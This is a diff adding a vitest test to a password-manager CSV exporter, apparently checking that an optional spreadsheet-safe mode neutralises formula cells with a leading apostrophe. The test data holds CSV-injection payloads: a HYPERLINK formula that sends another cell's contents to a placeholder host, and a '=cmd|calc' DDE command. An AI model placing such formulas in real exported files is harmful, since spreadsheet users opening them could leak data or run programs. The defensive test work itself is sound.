@@ -1,7 +1,9 @@
 import fc from 'fast-check';
 import { describe, expect, it } from 'vitest';
 import { readImport } from './read-import.js';
-import { writeForeignCsv } from './foreign-csv-writer.js';
+import { readCsvRows } from './csv-reader.js';
+import { spreadsheetSafe } from './csv-writer.js';
+import { foreignCsvFormats, writeForeignCsv } from './foreign-csv-writer.js';
 
 // Texts as the editor saves them: keys upper-cased and trimmed, addresses without commas (which
 // Bitwarden's file uses between them), every other awkward character allowed.
@@ -62,4 +64,39 @@ describe('writeForeignCsv', () => {
       { numRuns: 500 },
     );
   });
+
+  // Texts a spreadsheet would run, in every column that holds the entry's own texts.
+  const formulas = {
+    key: '=HYPERLINK("HTTP://X.INVALID/?"&C2)',
+    user: '+ana',
+    password: '-1',
+    isStarred: true,
+    urls: ['@x.example', '=y.example'],
+    notes: '\t=cmd|calc',
+  };
+  const plain = { key: 'SHOP', user: 'a=b', password: "'-already", isStarred: false };
+
+  it.each(foreignCsvFormats)(
+    "writes %s CSV safe for spreadsheets on request, each formula cell read back with a ' before it",
+    (format) => {
+      const exact = writeForeignCsv([formulas, plain], format);
+      const safe = writeForeignCsv([formulas, plain], format, { safeForSpreadsheets: true });
+      const cells = readCsvRows(safe, ',').flat();
+      expect(cells.filter((cell) => /^[\t\r\n]*[=+\-@]/.test(cell))).toEqual([]);
+      const read = readImport(safe).entries;
+      expect(read).toEqual(
+        readImport(exact).entries.map((entry) => ({
+          ...entry,
+          key: spreadsheetSafe(entry.key),
+          user: spreadsheetSafe(entry.user),
+          password: spreadsheetSafe(entry.password),
+          // Bitwarden's addresses share one cell: only the first one begins it.
+          urls: entry.urls?.map((url, at) => (at === 0 ? spreadsheetSafe(url) : url)),
+          ...(entry.notes === undefined ? {} : { notes: spreadsheetSafe(entry.notes) }),
+        })),
+      );
+      expect(read[0]).toMatchObject({ key: `'${formulas.key}`, user: "'+ana", password: "'-1" });
+      expect(read[1]).toMatchObject(plain);
+    },
+  );
 });
